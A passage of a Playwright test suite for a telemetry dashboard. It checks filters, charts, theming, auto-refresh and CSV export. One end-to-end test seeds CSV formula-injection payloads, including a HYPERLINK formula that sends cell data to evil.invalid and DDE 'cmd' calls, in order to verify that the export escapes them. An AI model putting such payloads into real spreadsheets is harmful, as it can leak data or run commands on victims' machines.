      const canvas = document.getElementById('appsChart');
      const p = Chart.getChart(canvas).getDatasetMeta(0).data[index].getCenterPoint();
      const box = canvas.getBoundingClientRect();
      return { x: box.left + p.x, y: box.top + p.y };
    }, bar);
    await page.mouse.click(point.x, point.y);
    const barApp = fixture.top_apps[bar].app;
    await waitFor(() => lastQuery() === `?page=1&limit=50&app=${barApp}`, lastQuery);
    assert.deepEqual(await page.evaluate(() => [location.search, document.getElementById('filterOs').value]), [`?app=${barApp}`, '']);

    // Back returns to the view before the click.
    await page.goBack();
    await waitFor(() => lastQuery() === `?page=1&limit=50&status=failed&app=${secondApp}&os=alpine`, lastQuery);
    assert.deepEqual(seen.errors, []);
  });

  test('CSV export asks the service for every record under the table\'s filters', async (t) => {
    // The listing is a fixture; the export (a download, which interception does not see) is the
    // real service's, over a store without such records.
    const { page } = await openDashboard(t, {
      records: recordsPage([record({ nsapp: 'nginx', status: 'failed' })], { total: 1234 }),
      address: '/?app=ng%20inx&status=failed&os=debian&random_id=r%261&page=3',
    });
    await waitText(page, '#pageInfo', /\(1234 total\)/);
    const [download] = await Promise.all([page.waitForEvent('download'), page.click('#exportBtn')]);
    // The filters as the table sends them, and no page: every page is in the file.
    const asked = new URL(download.url());
    assert.equal(asked.pathname, '/api/records.csv');
    assert.deepEqual([...asked.searchParams], [['status', 'failed'], ['app', 'ng inx'], ['os', 'debian'], ['random_id', 'r&1']]);
    // The file the service names.
    assert.equal(download.suggestedFilename(), `telemetry_${new Date().toISOString().slice(0, 10)}.csv`);
    assert.ok(fs.readFileSync(await download.path(), 'utf8').startsWith('App,Status,'));
  });

  test('CSV export without records only says so', async (t) => {
    const { page } = await openDashboard(t, { dashboard: emptyDashboard(), records: recordsPage([]) });
    await waitText(page, '#pageInfo', 'Page 1 of 1 (0 total)');
    let downloads = 0;
    page.on('download', () => { downloads += 1; });
    const dialogs = [];
    page.on('dialog', (dialog) => {
      dialogs.push([dialog.type(), dialog.message()]);
      return dialog.accept();
    });
    await page.click('#exportBtn');
    await page.waitForTimeout(200);
    assert.deepEqual(dialogs, [['alert', 'No data to export']]);
    assert.equal(downloads, 0);
  });

  test('the theme toggles, redraws and survives a reload', async (t) => {
    const { page, seen } = await openDashboard(t);
    await waitText(page, '#pageInfo', 'Page 1 of 1 (5 total)');
    await expectChartsDrawn(page);
    const look = () => page.evaluate(() => [
      document.documentElement.getAttribute('data-theme'),
      document.getElementById('themeToggle').textContent,
      getComputedStyle(document.body).backgroundColor,
      localStorage.getItem('theme'),
    ]);
    assert.deepEqual(await look(), [null, '\u{1F319}', 'rgb(13, 17, 23)', null]);
    fs.mkdirSync(path.join(buildDir, 'screenshots'), { recursive: true });
    await page.screenshot({ path: path.join(buildDir, 'screenshots', 'dashboard-dark.png'), fullPage: true });

    await page.click('#themeToggle');
    assert.deepEqual(await look(), ['light', '\u2600\uFE0F', 'rgb(255, 255, 255)', 'light']);
    await waitFor(() => seen.dashboard.length === 2, () => seen.dashboard.length);  // the charts are redrawn

    await page.reload();
    await waitText(page, '#pageInfo', 'Page 1 of 1 (5 total)');
    await expectChartsDrawn(page);
    assert.deepEqual(await look(), ['light', '\u2600\uFE0F', 'rgb(255, 255, 255)', 'light']);
    // Chart texts follow the theme; the data colours do not.
    assert.deepEqual(await page.evaluate(() => {
      const chart = Chart.getChart(document.getElementById('dailyChart'));
      return [chart.options.plugins.legend.labels.color, chart.data.datasets[0].borderColor];
    }), ['#1f2328', 'rgba(63, 185, 80, 0.8)']);
    await page.screenshot({ path: path.join(buildDir, 'screenshots', 'dashboard-light.png'), fullPage: true });

    await page.click('#themeToggle');
    assert.deepEqual(await look(), [null, '\u{1F319}', 'rgb(13, 17, 23)', 'dark']);
    assert.deepEqual(seen.errors, []);
  });

  test('a failed dashboard request shows the banner until the next success', async (t) => {
    let mode = 'fail';
    const { page, seen } = await openDashboard(t, {
      dashboard: () => (mode === 'fail' ? json({ error: 'boom' }, 500) : mode === 'abort' ? 'abort' : dashboardData()),
    });
    await waitText(page, '#errorBanner', 'Error: Failed to fetch data');
    assert.equal(await page.isVisible('#errorBanner'), true);
    assert.equal(await page.textContent('#totalInstalls'), '-');
    assert.deepEqual(await tableRows(page), [['Loading...']]);

    mode = 'ok';
    await page.click('#refreshBtn');
    await waitText(page, '#totalInstalls', '12,345');
    assert.equal(await page.isVisible('#errorBanner'), false);

    // A network failure shows the browser's own message; what was shown stays.
    mode = 'abort';
    await page.click('#refreshBtn');
    // The hidden banner still holds the first failure's text: wait for it to show again.
    await page.waitForFunction(() => document.getElementById('errorBanner').classList.contains('visible'));
    await waitText(page, '#errorBanner', /^Error: \S/);
    assert.equal(await page.isVisible('#errorBanner'), true);
    assert.equal(await page.textContent('#totalInstalls'), '12,345');
    assert.ok(seen.errors.some((e) => e.includes('Dashboard request failed')), seen.errors.join('\n'));

    mode = 'ok';
    await page.click('#refreshBtn');
    await page.waitForFunction(() => !document.getElementById('errorBanner').classList.contains('visible'));
    assert.equal(await page.isVisible('#errorBanner'), false);
  });

  test('the page refreshes itself every 60 seconds', async (t) => {
    // The fake clock also runs on by itself, so each step of 60 s fires the timer exactly once.
    const { page, seen } = await openDashboard(t, { beforeLoad: (p) => p.clock.install() });
    await waitText(page, '#pageInfo', 'Page 1 of 1 (5 total)');
    assert.equal(seen.dashboard.length, 1);
    for (const expected of [2, 3]) {
      await page.clock.runFor(60000);
      await waitFor(() => seen.dashboard.length === expected, () => seen.dashboard.length);
      await page.waitForTimeout(200);
      assert.equal(seen.dashboard.length, expected);
    }
    await waitFor(() => seen.records.length === 3, () => seen.records.length);  // each refresh reloads the table
  });

  test('end to end: the service reads a seeded store', async (t) => {
    // Seed the store directly: the test checks the read side, whatever ingestion does.
    const seeded = [
      { random_id: 'e2e-1', type: 'lxc', nsapp: 'nginx', status: 'sucess', os_type: 'debian', os_version: '12', pve_version: '8.2.4', core_count: 2, ram_size: 2048, disk_size: 8 },
      { random_id: 'e2e-2', type: 'lxc', nsapp: 'nginx', status: 'failed', os_type: 'debian', os_version: '12', pve_version: '8.2.4', error: '<b>No space left on device</b>', exit_code: 1 },
      { random_id: 'e2e-3', type: 'vm', nsapp: 'docker', status: 'installing', os_type: 'ubuntu', os_version: '24.04', pve_version: '8.1.10' },
    ];
    assert.deepEqual(await store.seed(seeded), { written: seeded.length });
    for (const endpoint of ['/api/dashboard', '/api/records']) {
      const probe = await fetch(`${base}${endpoint}`);
      if (probe.status === 404) return t.skip(`${endpoint} is not served by this build`);
    }

    const context = await browser.newContext({ locale: 'en-US' });
    t.after(() => context.close());
    const page = await context.newPage();
    const errors = [];
    page.on('pageerror', (error) => errors.push(String(error)));
    await page.goto(`${base}/`);
    await waitText(page, '#pageInfo', 'Page 1 of 1 (3 total)');
    await waitText(page, '#totalInstalls', '3');
    assert.deepEqual(await texts(page, '.stat-value'), ['3', '1', '1', '1', '0', '50.0%', '2 / 1']);
    assert.equal((await tableRows(page)).length, 3);
    assert.ok((await page.textContent('#recordsBody')).includes('<b>No space left on device</b>'));
    await expectChartsDrawn(page);
    assert.deepEqual(errors, []);
  });

  test('end to end: the export holds hostile texts as plain cells', async (t) => {
    const ownStore = await startPocketBase();
    t.after(() => ownStore.stop());
    const service = await startService(ownStore, { TZ: 'UTC' });
    t.after(() => stopProcess(service.process));
    const now = Date.now();
    const hostile = [
      { nsapp: '=HYPERLINK("http://evil.invalid/?x="&A1,"click")', status: 'failed', os_type: '@SUM(1+1)*cmd|\' /C calc\'!A0',
        os_version: '+1+1', type: '-2+3', method: '=cmd|\' /C calc\'!A0', core_count: 2, exit_code: 1,
        error: 'said "no"\r\nthen, a second line', pve_version: '\t8.2' },
      { nsapp: '\rcr-first', status: 'sucess', type: 'lxc', os_version: 'a "quoted" value', error: 'line\nfeed', pve_version: 'x=1' },
      { nsapp: 'plain', status: 'installing', type: 'vm', os_version: '12', ram_size: 2048 },
    ].map((r, i) => ({ random_id: `hostile-${i}`, created: new Date(now - i * 60000).toISOString().replace('T', ' '), ...r }));
    assert.deepEqual(await ownStore.seed(hostile), { written: hostile.length });

    const context = await browser.newContext({ locale: 'en-US', acceptDownloads: true });
    t.after(() => context.close());
    const page = await context.newPage();
    await page.goto(`${service.url}/`);
    await waitText(page, '#pageInfo', 'Page 1 of 1 (3 total)');
    const [download] = await Promise.all([page.waitForEvent('download'), page.click('#exportBtn')]);
    assert.equal(download.suggestedFilename(), `telemetry_${new Date().toISOString().slice(0, 10)}.csv`);
    const csv = fs.readFileSync(await download.path(), 'utf8');

    const columns = ['nsapp', 'status', 'os_type', 'os_version', 'type', 'method', 'core_count', 'ram_size', 'disk_size',
      'exit_code', 'error', 'pve_version'];
    // What a spreadsheet should show: the text itself (commas as semicolons), with an apostrophe
    // before a leading formula character; numbers unchanged, empty and zero values empty; then
    // the creation time in the service's zone (UTC here).
    const shown = (value) => {
      if (value === undefined || value === null || value === '' || value === 0) return '';
      const text = String(value).replace(/,/g, ';');
      return typeof value === 'string' && /^[=+\-@\t\r]/.test(text) ? `'${text}` : text;
    };
    const rows = parseCsv(csv);
    assert.equal(rows.length, 1 + hostile.length, csv);
    assert.deepEqual(rows[0], ['App', 'Status', 'OS Type', 'OS Version', 'Type', 'Method', 'Cores', 'RAM (MB)', 'Disk (GB)',
      'Exit Code', 'Error', 'PVE Version', 'Created']);
    hostile.forEach((r, i) => assert.deepEqual(rows[i + 1], [...columns.map((c) => shown(r[c])), `${r.created.slice(0, 19)}+00:00`],
      `row ${i + 1}`));
    // Spot checks, independent of the helper above.
    assert.equal(rows[1][0], `'=HYPERLINK("http://evil.invalid/?x="&A1;"click")`);
    assert.equal(rows[1][10], 'said "no"\r\nthen; a second line');
    assert.equal(rows[1][11], "'\t8.2");
    assert.equal(rows[2][0], "'\rcr-first");
    assert.equal(rows[2][11], 'x=1');
    assert.ok(!csv.endsWith('\n'));
  });

  test('end to end: an operator reads a store of more than 500 records', async (t) => {
    // A store of its own, so that the counts are this test's alone.
    const bigStore = await startPocketBase();
    t.after(() => bigStore.stop());
    // A cap below the store's size and one read of the whole window (no day tallies), so that
    // the statistics may cover only the newest records.
    const zone = 'America/Havana';
    const service = await startService(bigStore, { STATS_MAX_RECORDS: '500', STATS_DAY_TALLIES: 'false', TZ: zone });
    t.after(() => stopProcess(service.process));

    // Newest first, one minute apart; every status and several operating systems.
    const statuses = ['sucess', 'sucess', 'sucess', 'failed', 'failed', 'installing', 'unknown'];
    const apps = ['nginx', 'nginx', 'nginx', 'nginx', 'docker', 'docker', 'docker', 'plex', 'plex', 'redis'];
    const systems = ['debian', 'ubuntu', 'alpine', 'fedora'];
    const now = Date.now();
    const seeded = Array.from({ length: 530 }, (_, i) => ({
      random_id: `big-${i}-${randomBytes(4).toString('hex')}`, type: i % 5 === 0 ? 'vm' : 'lxc',
      nsapp: apps[i % apps.length], status: statuses[i % statuses.length], os_type: systems[i % systems.length], os_version: '1',
      exit_code: statuses[i % statuses.length] === 'failed' ? 1 : 0, error: statuses[i % statuses.length] === 'failed' ? 'exit code 1' : '',
      created: new Date(now - i * 60000).toISOString().replace('T', ' '),
    }));
    assert.deepEqual(await bigStore.seed(seeded), { written: seeded.length });
    const countOf = (records, status) => records.filter((r) => r.status === status).length;

    // With the settings as shipped, the statistics cover the whole window: every card of every record.
    {
      const whole = await startService(bigStore, { TZ: zone });
      t.after(() => stopProcess(whole.process));
      const context = await browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 1000 } });
      t.after(() => context.close());
      const page = await context.newPage();
      await page.goto(`${whole.url}/`);
      await waitText(page, '#totalInstalls', seeded.length.toLocaleString('en-US'));
      const card = async (id) => Number((await page.textContent(`#${id}`)).replace(/,/g, ''));
      assert.deepEqual([await card('successCount'), await card('failedCount'), await card('installingCount'), await card('unknownCount')],
        ['sucess', 'failed', 'installing', 'unknown'].map((s) => countOf(seeded, s)));
      assert.equal(await page.isVisible('#statisticsCut'), false);
      assert.equal((await fetch(`${whole.url}/api/dashboard?days=30`)).headers.get('x-statistics-cut'), null);
    }

    const probe = await fetch(`${service.url}/api/dashboard?days=30`);
    assert.equal(probe.status, 200);
    // The statistics read the newest N records when a cap cuts the window; the header says so.
    const cut = probe.headers.get('x-statistics-cut');
    const counted = cut ? Number(cut.split(' of ')[0]) : seeded.length;
    if (cut) assert.equal(cut, `${counted} of ${seeded.length}`);
    t.diagnostic(`X-Statistics-Cut: ${cut ?? '(absent)'}`);
    const window = seeded.slice(0, counted);

    const context = await browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 1000 }, acceptDownloads: true });
    t.after(() => context.close());
    const page = await context.newPage();
    const errors = [];
    page.on('pageerror', (error) => errors.push(String(error)));
    await page.goto(`${service.url}/`);
    const number = (n) => n.toLocaleString('en-US');
    const pagesOf = (n) => Math.ceil(n / 50);
    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(seeded.length)} (${seeded.length} total)`);
    await waitText(page, '#totalInstalls', number(counted));

    // The cards: each derived from the seeded records, and together the total.
    const card = async (id) => Number((await page.textContent(`#${id}`)).replace(/,/g, ''));
    const cards = [await card('successCount'), await card('failedCount'), await card('installingCount'), await card('unknownCount')];
    assert.deepEqual(cards, ['sucess', 'failed', 'installing', 'unknown'].map((s) => countOf(window, s)));
    assert.equal(cards.reduce((a, b) => a + b, 0), await card('totalInstalls'));
    if (cut) assert.equal(await page.textContent('#statisticsCut'), `newest ${number(counted)} of ${number(seeded.length)}`);
    else assert.equal(await page.isVisible('#statisticsCut'), false);

    // The time column shows the newest record's time in the service's zone, where its days are counted.
    const inZone = (created, withOffset = false) => {
      const parts = Object.fromEntries(new Intl.DateTimeFormat('en-US', {
        timeZone: zone, year: 'numeric', month: '2-digit', day: '2-digit', hour: '2-digit', minute: '2-digit', second: '2-digit',
        hourCycle: 'h23', timeZoneName: 'longOffset',
      }).formatToParts(new Date(created.replace(' ', 'T'))).map((p) => [p.type, p.value]));
      const local = `${parts.year}-${parts.month}-${parts.day} ${parts.hour}:${parts.minute}:${parts.second}`;
      return withOffset ? local + parts.timeZoneName.replace('GMT', '') : local;
    };
    const rows = await tableRows(page);
    assert.equal(rows.length, 50);
    assert.equal(rows[0][0], inZone(seeded[0].created));
    assert.notEqual(rows[0][0], seeded[0].created.slice(0, 19), 'not the UTC text');
    assert.equal(rows[0][1], seeded[0].nsapp);

    // A click on the biggest bar of the top applications lists that application's records.
    const topApp = apps[0];
    await page.locator('#appsChart').scrollIntoViewIfNeeded();
    await page.waitForFunction(() => !Chart.animator.running(Chart.getChart(document.getElementById('appsChart'))));
    const point = await page.evaluate(() => {
      const canvas = document.getElementById('appsChart');
      const chart = Chart.getChart(canvas);
      const p = chart.getDatasetMeta(0).data[0].getCenterPoint();
      const box = canvas.getBoundingClientRect();
      return { label: chart.data.labels[0], x: box.left + p.x, y: box.top + p.y };
    });
    assert.equal(point.label, topApp);
    await page.mouse.click(point.x, point.y);
    const ofTopApp = seeded.filter((r) => r.nsapp === topApp).length;
    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(ofTopApp)} (${ofTopApp} total)`);
    assert.equal(await page.evaluate(() => location.search), `?app=${topApp}`);

    // The view survives a reload.
    await page.reload();
    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(ofTopApp)} (${ofTopApp} total)`);
    assert.equal(await page.inputValue('#filterApp'), topApp);
    assert.ok((await tableRows(page)).every((row) => row[1] === topApp));

    // The failure ranking's first application opens its failures.
    const failing = await page.$eval('.failed-tile a', (a) => a.textContent);
    await page.click('.failed-tile a');
    const failures = seeded.filter((r) => r.nsapp === failing && r.status === 'failed').length;
    assert.ok(failures > 0);
    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(failures)} (${failures} total)`);
    assert.ok((await tableRows(page)).every((row) => row[1] === failing && row[2] === 'Failed'));

    // A random_id finds its one record.
    const wanted = seeded[123];
    await page.locator('#filterApp').fill('');
    await page.selectOption('#filterStatus', '');
    await page.locator('#searchId').fill(wanted.random_id);
    await waitText(page, '#pageInfo', 'Page 1 of 1 (1 total)');
    const [found] = await tableRows(page);
    assert.deepEqual([found[0], found[1], found[3]], [inZone(wanted.created), wanted.nsapp, `${wanted.os_type} 1`]);

    // The export holds every record the table lists under its filters, all pages of them, in its order.
    const exported = async () => {
      const [download] = await Promise.all([page.waitForEvent('download'), page.click('#exportBtn')]);
      return parseCsv(fs.readFileSync(await download.path(), 'utf8'));
    };
    const asRow = (r) => [r.nsapp, r.status, r.os_type, inZone(r.created, true)];
    const picked = (csvRows) => csvRows.slice(1).map((row) => [row[0], row[1], row[2], row[12]]);
    await page.locator('#searchId').fill('');
    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(seeded.length)} (${seeded.length} total)`);
    assert.deepEqual(picked(await exported()), seeded.map(asRow));
    await page.selectOption('#filterOs', 'ubuntu');
    await page.selectOption('#filterStatus', 'failed');
    const listed = seeded.filter((r) => r.os_type === 'ubuntu' && r.status === 'failed');
    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(listed.length)} (${listed.length} total)`);
    assert.deepEqual(picked(await exported()), listed.map(asRow));

    // On a phone the page itself never scrolls sideways.
    // (Turned from a wide window: the charts drawn at full width must shrink with it.)
    await page.goto(`${service.url}/`);
    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(seeded.length)} (${seeded.length} total)`);
    await page.setViewportSize({ width: 390, height: 844 });
    const widthsNow = () => page.evaluate(() => [document.documentElement.clientWidth, document.documentElement.scrollWidth, document.body.scrollWidth]);
    await page.waitForFunction(() => document.documentElement.scrollWidth <= 390, null, { timeout: 3000 }).catch(() => {});
    const widths = await widthsNow();
    assert.equal(widths[0], 390);
    assert.ok(widths[1] <= 390 && widths[2] <= 390, JSON.stringify(widths));

    // The footer's health check tells the truth once the store is gone.
    await bigStore.stop();
    await page.waitForTimeout(1200);  // past the 1 s a health answer is reused
    const [answer] = await Promise.all([
      context.waitForEvent('response', (r) => new URL(r.url()).pathname === '/healthz'),
      page.click('text=Health Check'),
    ]);
    assert.equal(answer.status(), 503);
    assert.equal((await answer.json()).pocketbase, 'disconnected');
    assert.deepEqual(errors, []);
  });
});

// Polls `condition` (a function of test state outside the page) for up to 10 seconds.
// A strict RFC 4180 reader: fields separated by commas, records by LF or CRLF; a field is
// either quoted (inner quotes doubled, may hold commas and line ends) or holds no quote, CR or
// LF at all. Anything else fails the test.
function parseCsv(text) {
  const rows = [];
  let row = [];
  let i = 0;
  for (;;) {
    let field = '';
    if (text[i] === '"') {
      i += 1;
      for (;;) {
        const quote = text.indexOf('"', i);
        assert.ok(quote >= 0, `unterminated quoted field in ${JSON.stringify(text)}`);
        field += text.slice(i, quote);
        i = quote + 1;
        if (text[i] !== '"') break;
        field += '"';
        i += 1;
      }
    } else {
      while (i < text.length && text[i] !== ',' && text[i] !== '\n' && text[i] !== '\r') {
        assert.notEqual(text[i], '"', `a quote inside an unquoted field at ${i} of ${JSON.stringify(text)}`);
        field += text[i];
        i += 1;
      }
    }
    row.push(field);
    if (i >= text.length) {
      rows.push(row);
      return rows;
    }
    if (text[i] === ',') {
      i += 1;
      continue;
    }
    if (text[i] === '\r') {
      assert.equal(text[i + 1], '\n', `a bare CR at ${i} of ${JSON.stringify(text)}`);
      i += 1;
    }
    assert.equal(text[i], '\n', `field ends in ${JSON.stringify(text[i])} at ${i} of ${JSON.stringify(text)}`);
    i += 1;
    rows.push(row);
    row = [];
  }
}

async function waitFor(condition, describe = () => '') {
  const deadline = Date.now() + 10000;
  while (!condition()) {
    if (Date.now() > deadline) assert.fail(`condition not met: ${JSON.stringify(describe())}`);
    await new Promise((resolve) => setTimeout(resolve, 20));
  }
}
